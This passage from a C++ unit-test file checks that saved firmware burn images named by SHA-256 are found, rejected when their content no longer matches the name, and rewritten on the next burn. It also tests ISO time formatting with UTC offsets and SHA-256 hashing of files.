  const std::string hex = folder.Path("fit.hex");
  test::WriteBytes(hex, ":00000001FF\r\n");
  const std::string sha = platform::Sha256OfFile(hex).value();
  std::string error;
  {
    const platform::UniqueHandle file = platform::OpenForReading(hex);
    ASSERT_TRUE(KeepBurntImage(file, sha, records, error)) << error;
  }
  EXPECT_EQ(FindBurntImage(records, sha.substr(0, 8)).path, ImagesFolder(records) + sha + ".hex");
  // Changed behind our back, or planted under that name.
  test::WriteBytes(ImagesFolder(records) + sha + ".hex", ":00000001FE\r\n");
  const ImageLookup changed = FindBurntImage(records, sha);
  EXPECT_FALSE(changed.path);
  EXPECT_EQ(changed.error, "保存的烧录内容被改动过(内容与文件名中的 SHA-256 不符),不能使用:" +
                               ImagesFolder(records) + sha + ".hex");
  // The next burn of those bytes writes the image anew.
  const platform::UniqueHandle file = platform::OpenForReading(hex);
  ASSERT_TRUE(KeepBurntImage(file, sha, records, error)) << error;
  EXPECT_TRUE(FindBurntImage(records, sha).path);
}

#ifndef _WIN32
TEST(LocalIsoTime, CarriesTheUtcOffset) {
  // 2026-12-15 01:30:05 UTC. POSIX TZ rules need no time zone database.
  const auto time = std::chrono::system_clock::from_time_t(1797298205);
  const std::pair<const char*, const char*> cases[] = {
      {"CST-8", "2026-12-15T09:30:05+08:00"},
      {"NST+3:30", "2026-12-14T22:00:05-03:30"},
      {"UTC0", "2026-12-15T01:30:05+00:00"},
  };
  {
    test::EnvironmentGuard environment;
    for (const auto& [zone, expected] : cases) {
      environment.Set("TZ", zone);
      tzset();
      EXPECT_EQ(platform::LocalIsoTime(time), expected) << zone;
    }
  }
  tzset();  // The zone this process had before.
}
#endif

TEST(Sha256, OfAFileAndOfNothing) {
  test::ScratchFolder folder;
  test::WriteBytes(folder.Path("abc"), "abc");
  EXPECT_EQ(platform::Sha256OfFile(folder.Path("abc")),
            "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
  EXPECT_EQ(platform::Sha256OfFile(folder.Path("none")), std::nullopt);
}

}  // namespace
}  // namespace q73::record
